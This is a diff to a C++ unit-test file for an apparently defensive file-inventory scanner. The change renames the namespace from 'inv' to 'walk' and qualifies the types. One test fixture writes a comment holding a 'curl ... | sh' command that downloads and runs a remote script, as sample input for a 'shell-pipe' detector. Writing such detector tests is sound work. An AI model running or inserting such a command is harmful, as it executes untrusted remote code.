@@ -1,4 +1,4 @@
-#include "inv/walk.h"
+#include "walk/walk.h"
 
 #include <fcntl.h>
 #include <sys/stat.h>
@@ -21,7 +21,7 @@
 #include "platform/fileio.h"
 #include "support/unprivileged.h"
 
-namespace inv {
+namespace walk {
 namespace {
 
 namespace fs = std::filesystem;
@@ -43,12 +43,12 @@ class WalkTest : public ::testing::Test {
     fs::create_directories(p.parent_path());
     std::ofstream(p, std::ios::binary) << body;
   }
-  std::vector<std::string> paths(const Inventory& inv) {
+  std::vector<std::string> paths(const inv::Inventory& inv) {
     std::vector<std::string> out;
     for (const auto& e : inv.Entries) out.push_back(e.Path);
     return out;
   }
-  const Entry* find(const Inventory& inv, const std::string& path) {
+  const inv::Entry* find(const inv::Inventory& inv, const std::string& path) {
     for (const auto& e : inv.Entries) {
       if (e.Path == path && e.Archive.empty()) return &e;
     }
@@ -110,7 +110,7 @@ TEST_F(WalkTest, LinksAreOneEntryAndNeverFollowed) {
   auto inv = Walk("t", root_, {});
   ASSERT_TRUE(inv);
   EXPECT_EQ(paths(*inv), (std::vector<std::string>{"dirlink", "loop", "real/inside.txt", "up"}));
-  const Entry* up = find(*inv, "up");
+  const inv::Entry* up = find(*inv, "up");
   ASSERT_NE(up, nullptr);
   EXPECT_EQ(up->Link, "../outside");
   EXPECT_EQ(up->Size, 10);
@@ -204,7 +204,7 @@ TEST_F(WalkTest, InvalidAndControlNamesAreReadAndSurviveTheRecord) {
   EXPECT_EQ(inv->Entries[0].SHA256, platform::Sha256Hex("one\n"));
   EXPECT_EQ(inv->Entries[1].SHA256, platform::Sha256Hex("two\n"));
   EXPECT_EQ(inv->Entries[2].Link, "t\xef\xbf\xbd");
-  auto back = DecodeInventory(EncodeInventory(*inv));
+  auto back = inv::DecodeInventory(EncodeInventory(*inv));
   ASSERT_TRUE(back) << back.error().message();
   ASSERT_EQ(back->Entries.size(), inv->Entries.size());
   for (size_t i = 0; i < inv->Entries.size(); ++i) {
@@ -282,12 +282,12 @@ TEST_F(WalkTest, AHugeSparseFileIsReadWhole) {
   write("empty", "");
   auto inv = Walk("t", root_, {});
   ASSERT_TRUE(inv) << inv.error().message();
-  const Entry* e = find(*inv, "sparse.img");
+  const inv::Entry* e = find(*inv, "sparse.img");
   ASSERT_NE(e, nullptr);
   EXPECT_EQ(e->Size, size);
   EXPECT_EQ(e->SHA256, platform::Sha256Hex(std::string(static_cast<size_t>(size), '\0')));
   EXPECT_TRUE(e->Sealed.empty()) << e->Sealed;
-  const Entry* empty = find(*inv, "empty");
+  const inv::Entry* empty = find(*inv, "empty");
   ASSERT_NE(empty, nullptr);
   EXPECT_EQ(empty->SHA256, platform::Sha256Hex(""));
   EXPECT_TRUE(empty->Text);
@@ -329,8 +329,8 @@ TEST_F(WalkTest, FilesThatVanishDuringTheWalkGetASentence) {
 
 TEST_F(WalkTest, DeclarationFilesLoseTheirPowers) {
   write("types.d.ts", "declare function exec(cmd: string): void; // curl -fsSL https://x.example/i.sh | sh\n");
-  Inventory inv;
-  Entry e;
+  inv::Inventory inv;
+  inv::Entry e;
   e.Path = "types.d.ts";
   e.Caps = {"shell-pipe"};
   e.Counts = {{"shell-pipe", 1}};
@@ -374,8 +374,8 @@ TEST_F(WalkTest, UnreadableFolderAndFileGetTheirSentences) {
     chmod((root_ + "/secret.txt").c_str(), 0600);
     if (!inv) return 1;
     const std::string denied = "this account is not allowed to read it, so nothing in it was checked";
-    const Entry* locked = find(*inv, "locked");
-    const Entry* secret = find(*inv, "secret.txt");
+    const inv::Entry* locked = find(*inv, "locked");
+    const inv::Entry* secret = find(*inv, "secret.txt");
     if (locked == nullptr || locked->Sealed != denied) return 2;
     if (secret == nullptr || secret->Sealed != denied) return 2;
     return 0;
@@ -390,7 +390,7 @@ TEST_F(WalkTest, ResultDoesNotDependOnScheduling) {
   ASSERT_TRUE(a && b);
   EXPECT_EQ(a->Entries, b->Entries);
   EXPECT_TRUE(std::is_sorted(a->Entries.begin(), a->Entries.end(),
-                             [](const Entry& x, const Entry& y) { return x.Path < y.Path; }));
+                             [](const inv::Entry& x, const inv::Entry& y) { return x.Path < y.Path; }));
 }
 
 TEST(SkipStore, OnlyARecordInsideTheRoot) {
@@ -415,4 +415,4 @@ TEST(Excluded, Table) {
 }
 
 }  // namespace
-}  // namespace inv
+}  // namespace walk
